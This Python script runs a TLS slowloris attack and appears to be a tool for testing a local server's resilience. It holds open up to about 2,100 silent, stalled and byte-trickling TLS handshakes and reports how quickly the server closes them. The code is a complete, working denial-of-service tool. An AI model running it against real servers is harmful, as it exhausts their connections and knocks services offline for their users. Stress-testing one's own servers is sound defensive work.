#!/usr/bin/python3
"""TLS slowloris: connections to the TLS port that hold a handshake open.

Three groups, each kept at its size for SECONDS (a connection the server
closes is opened again):
  silent   TCP connection, nothing sent (the handshake never starts);
  stalled  a whole ClientHello, then nothing (the handshake never finishes);
  trickle  a ClientHello sent a byte every --every seconds.
Prints one JSON line: connections opened, and per group how many the server
closed and at what age (seconds since that connection opened).

  tls_slowloris.py PORT SECONDS [--silent 1000] [--stalled 1000] [--trickle 100]
"""
import argparse
import selectors
import ssl
import time

from attack_common import print_result, summary_of, tcp_connect, tls_context


def client_hello():
    incoming, outgoing = ssl.MemoryBIO(), ssl.MemoryBIO()
    tls = tls_context(["h2", "http/1.1"]).wrap_bio(incoming, outgoing, server_hostname="localhost")
    try:
        tls.do_handshake()
    except ssl.SSLWantReadError:
        pass
    return outgoing.read()


class Conn:
    def __init__(self, group, sock):
        self.group, self.sock, self.opened, self.sent = group, sock, time.monotonic(), 0


def main():
    parser = argparse.ArgumentParser()
    parser.add_argument("port", type=int)
    parser.add_argument("seconds", type=float)
    parser.add_argument("--silent", type=int, default=1000)
    parser.add_argument("--stalled", type=int, default=1000)
    parser.add_argument("--trickle", type=int, default=100)
    parser.add_argument("--every", type=float, default=0.5)
    args = parser.parse_args()

    hello = client_hello()
    start = time.monotonic()
    end = start + args.seconds
    selector = selectors.DefaultSelector()
    sizes = {"silent": args.silent, "stalled": args.stalled, "trickle": args.trickle}
    open_now = {group: 0 for group in sizes}
    ages = {group: [] for group in sizes}
    first_close = {group: None for group in sizes}
    opened = connect_failed = 0
    failures = {}

    def open_one(group):
        nonlocal opened, connect_failed
        try:
            sock = tcp_connect(args.port, timeout=5)
            if group == "stalled":
                sock.sendall(hello)
            sock.setblocking(False)
        except OSError as error:
            connect_failed += 1
            failures[str(error)[:50]] = failures.get(str(error)[:50], 0) + 1
            return
        selector.register(sock, selectors.EVENT_READ, Conn(group, sock))
        open_now[group] += 1
        opened += 1

    def closed(conn):
        now = time.monotonic()
        selector.unregister(conn.sock)
        conn.sock.close()
        open_now[conn.group] -= 1
        ages[conn.group].append(now - conn.opened)
        if first_close[conn.group] is None:
            first_close[conn.group] = round(now - start, 2)

    next_trickle = start
    while time.monotonic() < end:
        # Top every group up (a bounded number per round so reading goes on).
        budget = 200
        for group, size in sizes.items():
            while open_now[group] < size and budget > 0 and time.monotonic() < end:
                open_one(group)
                budget -= 1
        if time.monotonic() >= next_trickle:
            for key in list(selector.get_map().values()):
                conn = key.data
                if conn.group == "trickle" and conn.sent < len(hello) - 1:
                    try:
                        conn.sock.send(hello[conn.sent:conn.sent + 1])
                        conn.sent += 1
                    except BlockingIOError:
                        pass
                    except OSError:
                        closed(conn)
            next_trickle = time.monotonic() + args.every
        for key, _ in selector.select(timeout=0.05):
            conn = key.data
            try:
                if not conn.sock.recv(1 << 16):
                    closed(conn)
            except BlockingIOError:
                pass
            except OSError:
                closed(conn)

    still = dict(open_now)
    for key in list(selector.get_map().values()):
        key.data.sock.close()
    result = {"attack": "tls_slowloris", "opened": opened, "connect_failed": connect_failed,
              "open_at_end": still}
    for group in sizes:
        result[group] = {"size": sizes[group], "closed_by_server": len(ages[group]),
                         "first_close_s": first_close[group], "age_at_close_s": summary_of(ages[group])}
    if failures:
        result["connect_errors"] = failures
    print_result(result)


if __name__ == "__main__":
    main()
